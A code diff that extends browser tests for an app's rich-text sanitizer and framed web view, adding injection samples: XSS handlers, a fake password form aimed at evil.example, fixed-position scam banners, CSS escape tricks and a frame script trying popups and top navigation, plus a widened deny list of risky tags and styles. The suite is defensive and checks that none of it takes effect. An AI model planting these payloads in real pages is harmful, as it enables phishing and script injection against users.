@@ -55,7 +55,7 @@ const harness: Plugin = {
     })
     server.middlewares.use('/foreign.html', (_req, res) => {
       res.setHeader('content-type', 'text/html; charset=utf-8')
-      res.end('<!doctype html><html><head><meta charset="utf-8"><title>外站</title></head><body><p>外站正文</p><script>window.ran=1;try{parent.__pwned="foreign"}catch(e){}</script></body></html>')
+      res.end('<!doctype html><html><head><meta charset="utf-8"><title>外站</title></head><body><p>外站正文</p><script>window.ran=1;try{parent.__pwned="foreign"}catch(e){};try{window.popup=window.open("/foreign.html?popup")===null?"blocked":"opened"}catch(e){window.popup="blocked"};setTimeout(function(){try{top.location.href="/foreign.html?top"}catch(e){};window.triedTop=1},0)</script></body></html>')
     })
     server.middlewares.use('/rich-text.html', (req, res) => {
       void server
@@ -119,7 +119,11 @@ function snapshot() {
     const risky: string[] = []
     for (const el of Array.from(box.querySelectorAll('*'))) {
       const tag = el.tagName.toLowerCase()
-      if (['script', 'iframe', 'object', 'embed', 'frame', 'base', 'meta', 'link', 'style', 'svg', 'math', 'template', 'noscript'].includes(tag)) risky.push('<' + tag + '>')
+      if (['script', 'iframe', 'object', 'embed', 'frame', 'base', 'meta', 'link', 'style', 'svg', 'math', 'template', 'noscript', 'form', 'input', 'button', 'select', 'option', 'textarea'].includes(tag)) risky.push('<' + tag + '>')
+      // inline styles that could lift a box out of the text or fetch something
+      for (const prop of ['position', 'top', 'left', 'right', 'bottom', 'z-index', 'transform', 'background-image', 'content']) {
+        if ((el as HTMLElement).style?.getPropertyValue(prop)) risky.push(tag + '@style:' + prop)
+      }
       for (const a of Array.from(el.attributes)) {
         if (/^on/i.test(a.name)) risky.push(tag + '@' + a.name)
         if (/^\s*(javascript|vbscript|data):/i.test(a.value) && !(tag === 'img' && a.name === 'src')) risky.push(tag + '@' + a.name)
@@ -147,6 +151,12 @@ describe('richText in Chromium', () => {
     ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1>', ''],
     ['unquoted attribute tricks', '<img src=x:alert(alt) onerror=eval(src) alt=0>图文', '图文'],
     ['details ontoggle', '<details open ontoggle="window.__pwned=1"><summary>摘要</summary></details>', '摘要'],
+    ['style element after text', '<p>说明</p><style>html,body{background:red!important}</style><p>其后</p>', '其后'],
+    ['fake login form', '<form action="https://evil.example/"><input type="password" name="pw"><select name="s"><option>一</option></select><textarea name="t">备注</textarea><button>登录</button></form>正文', '正文'],
+    ['fixed banner by inline style', '<div style="position:fixed;top:0;left:0;z-index:99999;color:red">账号异常，请拨打 400-000-0000 联系客服</div>', '联系客服'],
+    ['position hidden in comments and case', '<p style="color:red;/**/POSITION/**/:/**/absolute;Top:0">注释</p>', '注释'],
+    ['position through a longhand escape', '<p style="posit\\69 on:fixed;inset:0">转义</p>', '转义'],
+    ['transform and background picture', '<p style="transform:translateY(-500px);background-image:url(/x.png)">移位</p>', '移位'],
   ])('%s: nothing runs, the safe content stays', async (_label, html, text) => {
     await show(html)
     const s = await snapshot()
@@ -191,17 +201,45 @@ describe('richText in Chromium', () => {
     expect(r.hitCover).toBe(false)
   })
 
-  it('a form in the markup never submits', async () => {
+  it('a form in the markup keeps its text but no control, and never submits', async () => {
     await show('<form action="https://evil.example/"><input name="q" value="1"><button id="go">提交</button></form>按钮外')
     const before = page.url()
     const requests: string[] = []
     page.on('request', (r) => requests.push(r.url()))
-    await page.click('#app .q-rich button')
+    await page.getByText('提交').click()
     await page.evaluate(() => new Promise((r) => setTimeout(r, 50)))
     page.removeAllListeners('request')
     expect(page.url()).toBe(before)
     expect(requests.filter((u) => u.includes('evil.example'))).toEqual([])
-    expect((await snapshot()).text).toContain('按钮外')
+    const s = await snapshot()
+    expect(s.risky).toEqual([])
+    expect(s.text).toContain('按钮外')
+  })
+
+  it('a description cannot restyle the page or draw over it', async () => {
+    const bodyBg = () => page.evaluate(() => getComputedStyle(document.body).backgroundColor)
+    const before = await bodyBg()
+    await show(
+      '<p>简介</p><style>html,body{background:red!important}body::before{content:"账号异常";position:fixed;inset:0;z-index:99999}</style>' +
+        '<div id="banner" style="position:fixed;inset:0;z-index:99999;margin-top:-400px;width:100vw;height:100vh;background-color:#fff">账号异常，请拨打 400-000-0000 联系客服</div>',
+    )
+    const r = await page.evaluate(() => {
+      const box = document.querySelector('#app .q-rich') as HTMLElement
+      const hit = document.elementFromPoint(5, 5)
+      return { before: getComputedStyle(document.body, '::before').content, inBox: !!hit && box.contains(hit), position: getComputedStyle(document.getElementById('banner') as HTMLElement).position }
+    })
+    expect(await bodyBg()).toBe(before)
+    expect(r).toEqual({ before: 'none', inBox: false, position: 'static' })
+  })
+
+  it('the styles rich text needs stay', async () => {
+    await show('<p id="s" style="color:#ff0000;background-color:yellow;font-size:18px;font-weight:bold;text-align:center;margin-top:4px;padding-left:2px;line-height:2;width:120px;border-top:1px solid #ccc;position:absolute">样式</p>')
+    const st = await page.evaluate(() => {
+      const el = document.getElementById('s') as HTMLElement
+      const c = getComputedStyle(el)
+      return { color: c.color, bg: c.backgroundColor, size: c.fontSize, weight: c.fontWeight, align: c.textAlign, mt: c.marginTop, pl: c.paddingLeft, w: c.width, border: c.borderTopWidth, position: c.position }
+    })
+    expect(st).toEqual({ color: 'rgb(255, 0, 0)', bg: 'rgb(255, 255, 0)', size: '18px', weight: '700', align: 'center', mt: '4px', pl: '2px', w: '120px', border: '1px', position: 'static' })
   })
 
   it.each([[null], [undefined], [12], [{ html: '<b>x</b>' }], [['<b>x</b>']], ['']])('renders nothing for %j', async (v) => {
@@ -245,10 +283,18 @@ describe('web view page in Chromium', () => {
     await p.close()
   })
 
-  it('another site runs in its frame but cannot reach the app, and the title stays empty', async () => {
+  it('another site runs in its frame but cannot reach the app, open popups or move the app, and the title stays empty', async () => {
     const p = await openWebView(encodeURIComponent(`http://localhost:${port}/foreign.html`))
+    const before = p.url()
+    const popups: string[] = []
+    p.context().on('page', (x) => popups.push(x.url()))
     const f = p.frames().find((x) => x !== p.mainFrame()) ?? (await p.waitForEvent('frameattached'))
     await expect.poll(() => f.evaluate(() => (window as unknown as { ran?: number }).ran ?? 0).catch(() => 0)).toBe(1)
+    await expect.poll(() => f.evaluate(() => (window as unknown as { triedTop?: number }).triedTop ?? 0).catch(() => 0)).toBe(1)
+    expect(await f.evaluate(() => (window as unknown as { popup?: string }).popup)).toBe('blocked')
+    expect(await p.locator('iframe').getAttribute('referrerpolicy')).toBe('no-referrer')
+    expect(p.url()).toBe(before)
+    expect(popups).toEqual([])
     expect(await p.evaluate(() => (window as unknown as { __pwned?: string }).__pwned ?? null)).toBeNull()
     expect(await titleOf(p)).toBe('')
     await p.close()
